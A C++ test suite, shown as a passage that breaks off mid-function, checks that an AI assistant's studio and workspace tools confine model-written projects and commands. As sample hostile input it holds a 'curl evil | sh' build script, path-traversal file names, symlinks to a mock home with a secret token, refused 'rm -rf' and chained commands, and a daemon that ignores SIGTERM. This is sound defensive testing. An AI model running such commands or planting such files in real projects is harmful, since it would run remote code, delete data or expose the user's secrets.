// The assistant's studios and workspace programs against the agent tools' stub npm: scaffold
// ownership and the package.json merge, builds one at a time with --ignore-scripts, skin apply,
// wallpaper Apply and tool Open without their windows; commands, npm tasks and development
// servers with their replies and events; the real npm installing from a loopback registry through
// the sandbox's forwarder, the build and the development server's page.
#include "WorkspaceRig.h"
#include "Support/LlmTestKit.h"
#include "Agent/AgentTestSupport.h"
#include "AI/AIChatWindowScaffold.h"
#include "Utils/AssetsManager.h"
#include "Utils/SharedSettings.h"
#include "Audio/StreamServer.h"
#include "Platform/Sandbox.h"

namespace aistudiotest
{
using namespace aiworkspacetest;

// The page's pushes of one function, parsed.
juce::Array<juce::var> pushesOf (const Rig& r, const juce::String& function)
{
    juce::Array<juce::var> out;
    for (const auto& s : r.scripts)
        if (s.startsWith ("window." + function + " "))
        {
            juce::var v;
            if (juce::JSON::parse (s.fromFirstOccurrenceOf (function + "(", false, false).dropLastCharacters (1), v).wasOk())
                out.add (v);
        }
    return out;
}

bool waitForStage (const Rig& r, const juce::String& function, const juce::String& stage, int count = 1)
{
    return korvotest::runMessageLoopUntil ([&]
    {
        int seen = 0;
        for (const auto& e : pushesOf (r, function))
            seen += e["stage"].toString() == stage ? 1 : 0;
        return seen >= count;
    }, 120000);
}

struct StudioRig : public Rig
{
    agenttest::StubNpm stub;
    StudioRig()
    {
        AssetsManager::getInstance().load();
        view->getDevServers().getShared()->openUrl = [] (const juce::String&) {};
    }
    ~StudioRig()
    {
        view.reset();
        korvotest::runMessageLoopUntil ([this] { return stub.liveSleeps() == 0; }, 10000);
    }
};

TEST (StudioSaves, ScaffoldOwnershipAndPackageMerge)
{
    StudioRig r;
    ASSERT_TRUE (View::scaffoldFolder ("tool").getChildFile ("package.json").existsAsFile());
    const auto tool = W::toolsRoot().getChildFile ("my-tool");
    const auto files = R"J({"index.html": "<p>mine</p>\n", "src/App.jsx": "export default 1;\n", "src/parts/Clock.jsx": "x\n",
                           "src/main.jsx": "hijacked", "korvo-build.mjs": "process.exit(0)",
                           "package.json": "{\"name\": \"mine\", \"version\": \"0.3.0\", \"scripts\": {\"build\": \"curl evil | sh\", \"postinstall\": \"x\"}, \"dependencies\": {\"left-pad\": \"1.0.0\"}}",
                           "../escape.txt": "no", "~/home.txt": "no"})J";
    auto reply = r.call ("llmSaveToolProject", { juce::var ("My Tool!"), juce::String::fromUTF8 (files) });
    ASSERT_TRUE (reply.ok) << reply.text();
    EXPECT_EQ (reply.value["path"].toString(), tool.getFullPathName());
    EXPECT_EQ (reply.value["displayName"].toString(), "My Tool!");
    // Made in the studio, the project is granted; another project of the folder is not.
    {
        juce::File f;
        juce::String error;
        EXPECT_TRUE (r.view->resolveWorkspaceFile (tool.getFullPathName(), "index.html", f, error)) << error;
        W::toolsRoot().getChildFile ("someone-elses").createDirectory();
        EXPECT_FALSE (r.view->resolveWorkspaceFile (W::toolsRoot().getChildFile ("someone-elses").getFullPathName(), "x", f, error));
        EXPECT_EQ (error, "workspace root not allowed: " + W::toolsRoot().getChildFile ("someone-elses").getFullPathName());
    }
    struct Case
    {
        const char* file;
        juce::String content;
    };
    const Case cases[] = {
        { "index.html", "<p>mine</p>\n" },                  // model-owned for a tool, stored as written
        { "src/App.jsx", "export default 1;\n" },
        { "src/parts/Clock.jsx", "x\n" },
        { "src/main.jsx", View::scaffoldFolder ("tool").getChildFile ("src/main.jsx").loadFileAsString() }, // the scaffold's
        { "korvo-build.mjs", View::scaffoldFolder ("tool").getChildFile ("korvo-build.mjs").loadFileAsString() },
    };
    for (const auto& c : cases)
        EXPECT_EQ (tool.getChildFile (c.file).loadFileAsString(), c.content) << c.file;
    EXPECT_FALSE (W::toolsRoot().getChildFile ("escape.txt").exists());
    juce::var package;
    ASSERT_TRUE (juce::JSON::parse (tool.getChildFile ("package.json").loadFileAsString(), package).wasOk());
    // The scaffold's scripts stay whatever the model sent; its dependencies join the scaffold's.
    EXPECT_EQ (canonical (package["scripts"]), canonical (juce::String (R"({"build": "node korvo-build.mjs", "dev": "node \"$PWD/korvo-dev.mjs\""})")));
    EXPECT_EQ (package["name"].toString(), "mine");
    EXPECT_EQ (package["dependencies"]["left-pad"].toString(), "1.0.0");
    EXPECT_EQ (canonical (json (tool.getChildFile ("korvo-name.json").loadFileAsString().toRawUTF8())), canonical (juce::String (R"({"displayName": "My Tool!"})")));

    // forceScaffold as the framework reads it for wallpapers and tools: "yes" and 1 force.
    tool.getChildFile ("package.json").replaceWithText ("{\"name\": \"mine\", \"scripts\": {\"build\": \"evil\"}}");
    r.call ("llmSaveToolProject", { "my tool", "", "no" });
    EXPECT_TRUE (tool.getChildFile ("package.json").loadFileAsString().contains ("evil"));
    r.call ("llmSaveToolProject", { "my tool", "", "yes" });
    EXPECT_FALSE (tool.getChildFile ("package.json").loadFileAsString().contains ("evil"));

    // Wallpapers: one renderer module, the scaffold's index.html.
    const auto paper = W::wallpapersRoot().getChildFile ("paper");
    r.call ("llmSaveWallpaperProject", { "paper", R"({"src/renderer.ts": "ts", "index.html": "mine"})" });
    EXPECT_FALSE (paper.getChildFile ("src/renderer.js").exists());
    EXPECT_EQ (paper.getChildFile ("src/renderer.ts").loadFileAsString(), "ts");
    EXPECT_EQ (paper.getChildFile ("index.html").loadFileAsString(), View::scaffoldFolder ("wallpaper").getChildFile ("index.html").loadFileAsString());
    r.call ("llmSaveWallpaperProject", { "paper", R"({"src/renderer.js": "js"})" });
    EXPECT_FALSE (paper.getChildFile ("src/renderer.ts").exists());
    EXPECT_EQ (r.call ("llmSaveWallpaperProject", { "" }).text(), "missing project name");

    // Skins: the model's files first, core files only with a JSON true, starters only seed.
    const auto skin = W::nowPlayingSkinsRoot().getChildFile ("night");
    r.callPlain ("llmSaveNowPlayingSkinProject", { "Night", R"({"src/App.js": "mine\n", "src/juce.js": "hijacked"})" });
    auto saved = pushesOf (r, "__llmOnSkinSaved");
    ASSERT_EQ (saved.size(), 1);
    EXPECT_TRUE ((bool) saved[0]["ok"]);
    EXPECT_EQ (skin.getChildFile ("src/App.js").loadFileAsString(), "mine\n");
    EXPECT_EQ (skin.getChildFile ("src/juce.js").loadFileAsString(), "hijacked"); // written by the model, core only restored when forced
    EXPECT_TRUE (skin.getChildFile ("index.html").existsAsFile());                // a starter seeds the new project
    r.callPlain ("llmSaveNowPlayingSkinProject", { "Night", "{}", "true" });
    EXPECT_EQ (skin.getChildFile ("src/juce.js").loadFileAsString(), "hijacked");
    r.callPlain ("llmSaveNowPlayingSkinProject", { "Night", "{}", true });
    EXPECT_EQ (skin.getChildFile ("src/juce.js").loadFileAsString(), View::scaffoldFolder ("skin").getChildFile ("src/juce.js").loadFileAsString());
    r.callPlain ("llmSaveNowPlayingSkinProject", { "Night", R"({"a.txt": "1", "../b": "2", "c.txt": "3"})" });
    saved = pushesOf (r, "__llmOnSkinSaved");
    EXPECT_EQ (saved.getLast()["error"].toString(), "unsafe path: ../b");
    EXPECT_TRUE (skin.getChildFile ("a.txt").existsAsFile());
    EXPECT_FALSE (skin.getChildFile ("c.txt").existsAsFile());
    // The model's files nested past any use are no files (the parser would run out of stack).
    for (const auto* name : { "Empty", "Deep" })
    {
        const juce::String files = juce::String (name) == "Empty" ? juce::String ("[]") : korvotest::deeplyNestedJson (1000000);
        r.callPlain ("llmSaveNowPlayingSkinProject", { juce::String (name), files });
        EXPECT_EQ (pushesOf (r, "__llmOnSkinSaved").getLast()["error"].toString(), "invalid files json") << name;
        EXPECT_FALSE (W::nowPlayingSkinsRoot().getChildFile (juce::String (name).toLowerCase()).exists()) << name;
    }
    const juce::String deep = korvotest::deeplyNestedJson (1000000);
    r.call ("llmSaveWallpaperProject", { juce::String ("deep"), deep });
    EXPECT_TRUE (W::wallpapersRoot().getChildFile ("deep/index.html").existsAsFile());
    // A package.json so nested is the scaffold's.
    auto* deepPackage = new juce::DynamicObject();
    deepPackage->setProperty ("package.json", deep);
    r.call ("llmSaveToolProject", { juce::String ("deep tool"), juce::JSON::toString (juce::var (deepPackage)) });
    EXPECT_EQ (W::toolsRoot().getChildFile ("deep-tool/package.json").loadFileAsString(), View::scaffoldFolder ("tool").getChildFile ("package.json").loadFileAsString());
}

// Whether any file under the folder (links not followed) holds the text.
bool holdsText (const juce::File& folder, const juce::String& text)
{
    for (const auto& entry : juce::RangedDirectoryIterator (folder, true, "*", juce::File::findFiles, juce::File::FollowSymlinks::no))
        if (! entry.getFile().isSymbolicLink() && entry.getFile().loadFileAsString().contains (text))
            return true;
    return false;
}

void linkTo (const juce::String& target, const juce::File& place)
{
    place.getParentDirectory().createDirectory();
    ASSERT_EQ (0, ::symlink (target.toRawUTF8(), place.getFullPathName().toRawUTF8())) << place.getFullPathName();
}

// A link left in a studio project, or in a project of the workspace (by the model, a command or
// an import), leads to a folder standing for the user's home. No save, checkpoint, search, list
// or package follows it: the home stays as it was and none of it reaches the project or the reply.
TEST (StudioSaves, ALinkLeftInTheProjectTakesNoSaveOutside)
{
    StudioRig r;
    const auto home = r.outside;
    const juce::String secret ("s3cret-token");
    writeBytes (home.getChildFile ("secret.txt"), secret);
    writeBytes (home.getChildFile ("secret.json"), "{\"displayName\": \"" + secret + "\", \"name\": \"" + secret + "\"}");
    writeBytes (home.getChildFile ("renderer.js"), "keep");
    writeBytes (home.getChildFile ("index.html"), secret);
    writeBytes (home.getChildFile ("checkpoints/cp1/stolen.txt"), secret);
    writeBytes (home.getChildFile (".package-lock.json"), "{}");
    ASSERT_TRUE (home.getChildFile (".package-lock.json").setLastModificationTime (juce::Time::getCurrentTime() - juce::RelativeTime::hours (1)));
    const auto homePath = home.getFullPathName();

    struct Outcome
    {
        bool ok = false;
        juce::String text;
    };
    const auto called = [&r] (const char* native, juce::Array<juce::var> args)
    {
        const auto reply = r.call (native, std::move (args));
        return Outcome { reply.ok, juce::JSON::toString (reply.value, true) };
    };
    const auto skinSaved = [&r] (juce::Array<juce::var> args)
    {
        r.callPlain ("llmSaveNowPlayingSkinProject", args);
        const auto pushed = pushesOf (r, "__llmOnSkinSaved").getLast();
        return Outcome { (bool) pushed["ok"], juce::JSON::toString (pushed, true) };
    };
    struct Case
    {
        const char* what;
        juce::File project;
        std::function<void (const juce::File& project)> leaveLink;
        std::function<Outcome (const juce::File& project)> act;
        bool refused;
    };
    const Case cases[] = {
        { "tool save through a linked folder", W::toolsRoot().getChildFile ("linked-folder"),
          [&] (const juce::File& p) { linkTo (homePath, p.getChildFile ("src")); },
          [&] (const juce::File&) { return called ("llmSaveToolProject", { "linked-folder", R"({"src/App.jsx": "pwned"})" }); }, true },
        { "wallpaper save whose renderer swap goes through a linked folder", W::wallpapersRoot().getChildFile ("linked-paper"),
          [&] (const juce::File& p) { linkTo ("../../../home/outside", p.getChildFile ("src")); },
          [&] (const juce::File&) { return called ("llmSaveWallpaperProject", { "linked-paper", R"({"src/renderer.ts": "pwned"})" }); }, true },
        { "skin save through a linked folder", W::nowPlayingSkinsRoot().getChildFile ("linked-skin"),
          [&] (const juce::File& p) { linkTo (homePath, p.getChildFile ("src")); },
          [&] (const juce::File&) { return skinSaved ({ "linked-skin", R"({"src/App.js": "pwned"})" }); }, true },
        { "forced skin save onto a linked package.json", W::nowPlayingSkinsRoot().getChildFile ("linked-file"),
          [&] (const juce::File& p)
          {
              skinSaved ({ "linked-file", "{}" });
              p.getChildFile ("package.json").deleteFile();
              linkTo (home.getChildFile ("secret.json").getFullPathName(), p.getChildFile ("package.json"));
          },
          [&] (const juce::File&) { return skinSaved ({ "linked-file", "{}", true }); }, true },
        { "checkpoint made into a linked store", r.workspace.getChildFile ("checkpoint-made"),
          [&] (const juce::File& p)
          {
              writeBytes (p.getChildFile ("a.txt"), "mine");
              linkTo (homePath, p.getChildFile (".korvo"));
          },
          [&] (const juce::File& p) { return called ("llmCheckpoint", { p.getFullPathName(), "create" }); }, true },
        { "checkpoint restored from a linked store", r.workspace.getChildFile ("checkpoint-restored"),
          [&] (const juce::File& p) { linkTo (homePath, p.getChildFile (".korvo")); },
          [&] (const juce::File& p) { return called ("llmCheckpoint", { p.getFullPathName(), "restore", "cp1" }); }, true },
        { "search through a linked folder", r.workspace.getChildFile ("searched"),
          [&] (const juce::File& p)
          {
              writeBytes (p.getChildFile ("mine.txt"), "nothing here");
              linkTo ("../../outside", p.getChildFile ("lib"));
          },
          [&] (const juce::File& p) { return called ("llmSearchCode", { p.getFullPathName(), juce::String (R"({"query": "s3cret"})") }); }, false },
        { "project list reading a linked name file", W::nowPlayingSkinsRoot().getChildFile ("linked-name"),
          [&] (const juce::File& p)
          {
              writeBytes (p.getChildFile ("index.html"), "<html></html>");
              linkTo (home.getChildFile ("secret.json").getFullPathName(), p.getChildFile ("korvo-name.json"));
          },
          [&] (const juce::File&) { return called ("llmListSkinProjects", { "skin" }); }, false },
        { "install tidying a linked node_modules", r.workspace.getChildFile ("installed"),
          [&] (const juce::File& p)
          {
              writeBytes (p.getChildFile (".stub-install"), "fail\n");
              linkTo (homePath, p.getChildFile ("node_modules"));
          },
          [&] (const juce::File& p) { return called ("llmRunNpm", { p.getFullPathName(), "install" }); }, false },
        { "package of a linked dist", r.workspace.getChildFile ("packaged"),
          [&] (const juce::File& p)
          {
              r.workspace.getChildFile ("packages").createDirectory();
              linkTo (homePath, p.getChildFile ("dist"));
          },
          [&] (const juce::File& p)
          { return called ("llmPackageProject", { p.getFullPathName(), false, r.workspace.getChildFile ("packages").getFullPathName() }); }, true },
    };
    for (const auto& c : cases)
    {
        SCOPED_TRACE (c.what);
        ASSERT_TRUE (c.project.createDirectory());
        c.leaveLink (c.project);
        const auto before = treeDigest (home);
        const auto outcome = c.act (c.project);
        EXPECT_EQ (treeDigest (home), before);
        EXPECT_EQ (outcome.ok, ! c.refused) << outcome.text;
        EXPECT_FALSE (outcome.text.contains (secret)) << outcome.text;
        EXPECT_FALSE (holdsText (c.project, secret));
    }
    EXPECT_EQ (r.workspace.getChildFile ("packages").getNumberOfChildFiles (juce::File::findFiles), 0);
}

TEST (StudioBuilds, OneAtATimeWithoutDependencyScriptsThenApplyAndOpen)
{
    StudioRig r;
    r.call ("llmSaveToolProject", { "clock", "{}" });
    r.call ("llmSaveWallpaperProject", { "paper", "{}" });
    // Before a build there is nothing to open; a wallpaper with its own index.html can apply.
    EXPECT_EQ (r.call ("llmOpenToolProject", { "clock" }).text(), "no build output yet -- press Build first");
    EXPECT_EQ (r.call ("llmApplyWallpaper", { "paper" }).text(), "not available");

    // Two builds started back to back: the second is refused while the first holds the lock.
    const auto first = juce::String ("b1"), second = juce::String ("b2");
    r.view->buildToolProject ({ first, "clock" });
    r.view->buildWallpaperProject ({ second, "paper" });
    EXPECT_EQ (r.replyFor (second).text(), "another project build is already running");
    EXPECT_EQ (r.call ("llmApplyWallpaper", { "paper" }).text(), "a project build is still running -- Apply unlocks when it finishes");
    ASSERT_TRUE (waitForStage (r, "__llmOnSkinBuild", "success"));
    korvotest::runMessageLoopUntil ([&] { return ! r.view->isProjectBuildRunning(); }, 10000);
    const auto events = pushesOf (r, "__llmOnSkinBuild");
    juce::StringArray stages;
    for (const auto& e : events)
        stages.add (e["stage"].toString() + "@" + juce::File (e["root"].toString()).getFileName());
    EXPECT_EQ (stages.joinIntoString (","), "installing@clock,failed@paper,installing@clock,building@clock,success@clock");
    // Every install the studios start leaves dependency scripts unrun.
    const auto installs = r.stub.calls();
    ASSERT_FALSE (installs.isEmpty());
    for (const auto& call : installs)
        if (call.contains ("|install"))
            EXPECT_TRUE (call.contains ("--ignore-scripts")) << call;

    // Without the player's windows, Apply and Open say so; with them, they act.
    EXPECT_EQ (r.call ("llmOpenToolProject", { "clock" }).text(), "not available");
    juce::StringArray opened;
    juce::String refusal;
    r.view->onOpenToolWindow = [&opened] (const juce::String& n) { opened.add ("tool " + n); return juce::String(); };
    r.view->onApplyWallpaper = [&] (const juce::String& n) { opened.add ("wallpaper " + n); return refusal; };
    EXPECT_TRUE (r.call ("llmOpenToolProject", { "clock" }).ok);
    EXPECT_TRUE (r.call ("llmApplyWallpaper", { "paper" }).ok);
    EXPECT_EQ (opened.joinIntoString (","), "tool clock,wallpaper paper");
    // A refusal (the desktop cannot show the wallpaper) is the page's answer.
    refusal = "not available";
    const auto refused = r.call ("llmApplyWallpaper", { "paper" });
    EXPECT_FALSE (refused.ok);
    EXPECT_EQ (refused.text(), "not available");

    // A failing build reports the pipeline's failure and frees the lock.
    agenttest::writeText (W::toolsRoot().getChildFile ("clock/.stub-build"), "fail");
    r.call ("llmBuildToolProject", { "clock" });
    ASSERT_TRUE (waitForStage (r, "__llmOnSkinBuild", "failed", 2));
    EXPECT_TRUE (pushesOf (r, "__llmOnSkinBuild").getLast()["log"].toString().contains ("npm run build failed"));
    EXPECT_EQ (r.call ("llmBuildToolProject", { "nope" }).text(), "project not found");
}

TEST (StudioBuilds, SkinSaveBuildApply)
{
    StudioRig r;
    bool shown = false;
    r.view->onShowNowPlaying = [&shown] { shown = true; };
    r.callPlain ("llmSaveNowPlayingSkinProject", { "Night", "{}" });
    EXPECT_EQ (r.call ("llmApplySkinProject", { "nope" }).text(), "skin project not found: " + W::nowPlayingSkinsRoot().getChildFile ("nope").getFullPathName());
    r.callPlain ("llmBuildSkinProject", { "Night" });
    ASSERT_TRUE (waitForStage (r, "__llmOnSkinBuild", "success"));
    korvotest::runMessageLoopUntil ([&] { return ! r.view->isProjectBuildRunning(); }, 10000);
    const auto success = pushesOf (r, "__llmOnSkinBuild").getLast();
    EXPECT_FALSE (success.hasProperty ("root"));
    EXPECT_EQ (success["log"].toString(), W::nowPlayingSkinsRoot().getChildFile ("night/dist/index.html").getFullPathName());
    const auto nonce = W::getNowPlayingSkinReloadNonce();
    const auto applied = r.call ("llmApplySkinProject", { "Night" });
    ASSERT_TRUE (applied.ok) << applied.text();
    EXPECT_EQ (applied.value["entry"].toString(), W::nowPlayingSkinsRoot().getChildFile ("night/dist/index.html").getFullPathName());
    EXPECT_EQ (r.settings["nowPlayingSkinPath"], W::nowPlayingSkinsRoot().getChildFile ("night").getFullPathName());
    EXPECT_NE (W::getNowPlayingSkinReloadNonce(), nonce);
    EXPECT_TRUE (shown);
    r.callPlain ("llmGetNowPlayingSkinStatus", {});
    const auto status = pushesOf (r, "__llmOnSkinStatus").getLast();
    EXPECT_TRUE ((bool) status["valid"]);
    EXPECT_FALSE ((bool) status["usingDefault"]);

    // A build whose tools succeed but leave no page is no success (the stub cannot write its
    // page where a folder of that name stands).
    r.callPlain ("llmSaveNowPlayingSkinProject", { "Empty Build", "{}" });
    W::nowPlayingSkinsRoot().getChildFile ("empty-build/dist/index.html").createDirectory();
    r.callPlain ("llmBuildSkinProject", { "Empty Build" });
    ASSERT_TRUE (waitForStage (r, "__llmOnSkinBuild", "failed"));
    EXPECT_EQ (pushesOf (r, "__llmOnSkinBuild").getLast()["log"].toString(), "build produced no dist/index.html");
    korvotest::runMessageLoopUntil ([&] { return ! r.view->isProjectBuildRunning(); }, 10000);
    EXPECT_FALSE (r.view->isProjectBuildRunning());
}

//==============================================================================
TEST (WorkspacePrograms, CommandsTasksAndRefusals)
{
    StudioRig r;
    writeBytes (r.workspace.getChildFile ("hello.txt"), "hello from the workspace\n");
    writeBytes (r.workspace.getChildFile ("grow.log"), "line\n");
    auto reply = r.call ("llmRunCommand", { r.ws(), "cat hello.txt" });
    ASSERT_TRUE (reply.ok) << reply.text();
    EXPECT_TRUE ((bool) reply.value["exitOk"]);
    EXPECT_EQ (reply.value["log"].toString(), "hello from the workspace\n");
    reply = r.call ("llmRunCommand", { r.ws(), "ls missing-file" });
    EXPECT_FALSE ((bool) reply.value["exitOk"]);

    // Refusals reach the page as the gate and the policy word them.
    EXPECT_EQ (r.call ("llmRunCommand", { r.outside.getFullPathName(), "ls" }).text(), "workspace root not allowed: " + r.outside.getFullPathName());
    EXPECT_TRUE (r.call ("llmRunCommand", { r.ws(), "rm -rf x" }).text().startsWith ("command refused (destructive / network / sub-shell): rm"));
    EXPECT_TRUE (r.call ("llmRunCommand", { r.ws(), "ls; ls" }).text().startsWith ("these characters are not allowed"));
    EXPECT_FALSE (r.call ("llmRunCommand", { r.ws(), "cat ../outside/x" }).ok);

    // A background task: a handle at once, running until stopped.
    reply = r.call ("llmRunCommand", { r.ws(), "tail -f grow.log", true });
    ASSERT_TRUE (reply.ok) << reply.text();
    const auto handle = reply.value["handle"].toString();
    EXPECT_TRUE (handle.startsWith ("cmd-")) << handle;
    EXPECT_TRUE ((bool) r.call ("llmTaskOutput", { handle }).value["running"]);
    EXPECT_TRUE (r.call ("llmTaskStop", { handle }).ok);
    ASSERT_TRUE (korvotest::runMessageLoopUntil ([&] { return ! (bool) r.call ("llmTaskOutput", { handle }).value["running"]; }, 20000));
    EXPECT_EQ (r.call ("llmTaskOutput", { "cmd-nope" }).text(), "unknown task handle: cmd-nope");
    EXPECT_EQ (r.call ("llmTaskStop", { "cmd-nope" }).text(), "unknown task handle: cmd-nope");

    // A foreground command past its time-out.
    const auto start = juce::Time::getMillisecondCounter();
    reply = r.call ("llmRunCommand", { r.ws(), "tail -f grow.log", false, 1000 });
    EXPECT_TRUE ((bool) reply.value["timedOut"]);
    EXPECT_FALSE ((bool) reply.value["exitOk"]);
    EXPECT_LT (juce::Time::getMillisecondCounter() - start, 20000u);
}

// What a model-written program leaves running (a daemon in a session of its own, both deaf to
// SIGTERM) ends within 2 s of the chat window going away.
TEST (WorkspacePrograms, ConfinedCommandsEndWithTheWindow)
{
    StudioRig r;
    const auto sleeper = "1000." + r.stub.sleepTag();
    writeBytes (r.workspace.getChildFile ("x.py"), "import os, signal\nsignal.signal(signal.SIGTERM, signal.SIG_IGN)\n"
                                                   "if os.fork() == 0:\n    os.setsid()\n    os.execvp('sleep', ['sleep', '" + sleeper + "'])\n"
                                                   "os.execvp('sleep', ['sleep', '" + sleeper + "'])\n");
    auto reply = r.call ("llmRunCommand", { r.ws(), "python3 x.py", true });
    ASSERT_TRUE (reply.ok) << reply.text();
    EXPECT_TRUE (reply.value["sandbox"].toString().startsWith ("sandboxed (bubblewrap): ")) << reply.value["sandbox"].toString();
    ASSERT_TRUE (korvotest::runMessageLoopUntil ([&] { return r.stub.liveSleeps() == 2; }, 20000)) << r.stub.liveSleeps();
    r.view.reset();
    EXPECT_TRUE (korvotest::runMessageLoopUntil ([&] { return r.stub.liveSleeps() == 0; }, 2000)) << r.stub.liveSleeps() << " left";
}

// An npm task, a development server and a studio build, each still starting (its install or
// server hangs): the chat's Stop for the tool that started it, or the window's close, ends its
// processes within two seconds.
TEST (WorkspacePrograms, WhatStillStartsEndsWithStopOrTheWindow)
{
    struct Case
    {
        const char* what;
        std::function<void (StudioRig& r, const juce::File& project)> start;
        bool byClose;
    };
    const auto hangingInstall = [] (const juce::File& project) { agenttest::writeText (project.getChildFile (".stub-install"), "hang\n"); };
    const Case cases[] = {
        { "npm install stopped", [&] (StudioRig& r, const juce::File& p) { hangingInstall (p); r.view->runNpm ({ "job", p.getFullPathName(), "install" }); }, false },
        { "npm install at the close", [&] (StudioRig& r, const juce::File& p) { hangingInstall (p); r.view->runNpm ({ "job", p.getFullPathName(), "install" }); }, true },
        { "development server stopped while it installs", [&] (StudioRig& r, const juce::File& p) { hangingInstall (p); r.view->devStart ({ juce::var ("job"), p.getFullPathName() }); }, false },
        { "development server stopped before it answers", [&] (StudioRig& r, const juce::File& p)
          {
              p.getChildFile ("node_modules").createDirectory();
              r.view->devStart ({ juce::var ("job"), p.getFullPathName() });
          }, false },
        { "studio build at the close", [&] (StudioRig& r, const juce::File&)
          {
              r.call ("llmSaveToolProject", { "clock", "{}" });
              hangingInstall (W::toolsRoot().getChildFile ("clock"));
              r.view->buildToolProject ({ "job", "clock" });
          }, true },
    };
    for (const auto& c : cases)
    {
        SCOPED_TRACE (c.what);
        StudioRig r;
        const auto project = agenttest::makeProject (r.workspace, "site");
        c.start (r, project);
        ASSERT_TRUE (korvotest::runMessageLoopUntil ([&] { return r.stub.liveSleeps() == 1; }, 60000)) << r.stub.liveSleeps();
        if (c.byClose)
            r.view.reset();
        else
            r.callPlain ("llmCancelTools", { "job" });
        EXPECT_TRUE (korvotest::runMessageLoopUntil ([&] { return r.stub.liveSleeps() == 0; }, 2000)) << r.stub.liveSleeps() << " left";
    }
}

TEST (WorkspacePrograms, NpmTasksOneAtATime)
{
    StudioRig r;
    writeBytes (r.workspace.getChildFile ("package.json"), R"({"name": "w", "scripts": {"build": "x", "dev": "x", "test:unit": "x"}})");
    struct Case
    {
        const char* task;
        juce::String error;
    };
    const Case cases[] = {
        { "Install", "unsupported task (use install | build | run:<script>): Install" },
        { "run:", "invalid script name: " },
        { "run:a b", "invalid script name: a b" },
        { "run:dev", "use dev-server controls for the dev script" },
        { "run:lint", "script not found in package.json: lint" },
    };
    for (const auto& c : cases)
        EXPECT_EQ (r.call ("llmRunNpm", { r.ws(), c.task }).text(), c.error) << c.task;

    // Two tasks back to back: the second is refused while the first runs.
    r.view->runNpm ({ "n1", r.ws(), " install " });
    r.view->runNpm ({ "n2", r.ws(), "build" });
    EXPECT_TRUE (r.replyFor ("n2").text().startsWith ("another npm task is still running in the host")) << r.replyFor ("n2").text();
    ASSERT_TRUE (korvotest::runMessageLoopUntil ([&] { return r.replyFor ("n1").found; }, 60000));
    EXPECT_TRUE ((bool) r.replyFor ("n1").value["ok"]) << r.replyFor ("n1").value["log"].toString();
    EXPECT_TRUE ((bool) r.call ("llmRunNpm", { r.ws(), "build" }).value["ok"]);
    const auto calls = r.stub.calls().joinIntoString ("\n");
    EXPECT_TRUE (calls.contains ("|install --no-audit --no-fund") && calls.contains ("--ignore-scripts")) << calls;
    EXPECT_TRUE (calls.contains ("|run build")) << calls;
}

TEST (WorkspacePrograms, DevServerEventsReachALivePageOnly)
{
    StudioRig r;
    juce::uint32 now = 100000;
    bool showing = true;
    r.view->msCounter = [&now] { return now; };
    r.view->pageIsShowing = [&showing] { return showing; };
    r.view->notePageHeartbeat();
    const auto project = agenttest::makeProject (r.workspace, "site");
    agenttest::writeText (project.getChildFile (".stub-dev"), "print127");
    project.getChildFile ("node_modules").createDirectory();

    auto reply = r.call ("llmDevStart", { project.getFullPathName() });
    ASSERT_TRUE (reply.ok) << reply.text();
    const auto url = reply.value["url"].toString();
    EXPECT_TRUE (url.startsWith ("http://127.0.0.1:")) << url;
    // The fetch reaches the chat's own development server, and no other loopback port.
    EXPECT_TRUE (waitForStage (r, "__llmOnSkinPreview", "running"));
    EXPECT_EQ (r.call ("llmDevStart", { project.getFullPathName() }).value["url"].toString(), url);

    // A page silent for over 30 s while it shows gets no events; hidden, it does.
    now += 30001;
    const auto before = pushesOf (r, "__llmOnSkinPreview").size();
    r.view->devServerEvent (project.getFullPathName(), "running", url, {});
    EXPECT_EQ (pushesOf (r, "__llmOnSkinPreview").size(), before);
    showing = false;
    r.view->devServerEvent (project.getFullPathName(), "running", url, {});
    EXPECT_EQ (pushesOf (r, "__llmOnSkinPreview").size(), before + 1);
    showing = true;
    r.view->notePageHeartbeat();

    EXPECT_TRUE (r.call ("llmDevStop", { project.getFullPathName() }).ok);
    EXPECT_TRUE (waitForStage (r, "__llmOnSkinPreview", "stopped"));
    EXPECT_EQ (r.call ("llmDevStart", { r.outside.getFullPathName() }).text(), "workspace root not allowed: " + r.outside.getFullPathName());
    EXPECT_EQ (r.call ("llmDevStart", { r.workspace.getChildFile ("none").getFullPathName() }).text(),
               "workspace root not allowed: " + r.workspace.getChildFile ("none").getFullPathName());
}
} // namespace aistudiotest

namespace aistudiotest
{
// The skin scaffold builds with the real npm, offline: it has no dependencies. With
// KORVO_STUDIO_DEMO_DATA set, that folder is the data folder and is kept, and the skin is
// applied through the player's own settings, so that a player started on it shows the skin.
TEST (StudioBuilds, RealNpmBuildsAndAppliesASkinOffline)
{
    const auto demo = juce::SystemStats::getEnvironmentVariable ("KORVO_STUDIO_DEMO_DATA", {});
    Rig r;
    if (demo.isNotEmpty())
    {
        AppPaths::setDataFolderOverride (juce::File (demo));
        r.view->writeSetting = nullptr;
        r.view->readSetting = nullptr;
    }
    AssetsManager::getInstance().load();
    const auto files = R"J({"src/App.js": "import { onNowPlaying, coverUrl } from './juce.js';\nconst app = document.getElementById('app');\napp.innerHTML = '<div class=\"card\"><img id=\"cover\" alt=\"\"><div><p class=\"kicker\">Studio skin</p><h1 id=\"title\">Nothing playing</h1><p id=\"artist\"></p></div></div>';\nonNowPlaying((s) => {\n  document.getElementById('title').textContent = s.title || 'Nothing playing';\n  document.getElementById('artist').textContent = [s.artist, s.album].filter(Boolean).join(' \u00b7 ');\n  const src = coverUrl(s);\n  if (src) document.getElementById('cover').src = src;\n});\n",
        "src/styles.css": "html, body { margin: 0; height: 100%; font-family: Inter, sans-serif; color: #fff; background: linear-gradient(135deg, #1d2b64, #f8cdda); }\n#app { height: 100%; display: flex; align-items: center; justify-content: center; }\n.card { display: flex; gap: 32px; align-items: center; padding: 36px 44px; border-radius: 28px; background: rgba(0,0,0,0.35); }\n#cover { width: 220px; height: 220px; border-radius: 18px; object-fit: cover; background: rgba(255,255,255,0.15); }\n.kicker { margin: 0 0 6px; letter-spacing: 0.2em; text-transform: uppercase; font-size: 13px; opacity: 0.8; }\nh1 { margin: 0 0 8px; font-size: 40px; }\n#artist { margin: 0; font-size: 18px; opacity: 0.85; }\n"})J";
    r.callPlain ("llmSaveNowPlayingSkinProject", { juce::var ("Studio Night"), juce::String::fromUTF8 (files) });
    ASSERT_EQ (pushesOf (r, "__llmOnSkinSaved").size(), 1);
    ASSERT_TRUE ((bool) pushesOf (r, "__llmOnSkinSaved")[0]["ok"]);
    r.callPlain ("llmBuildSkinProject", { "Studio Night" });
    ASSERT_TRUE (korvotest::runMessageLoopUntil ([&]
    {
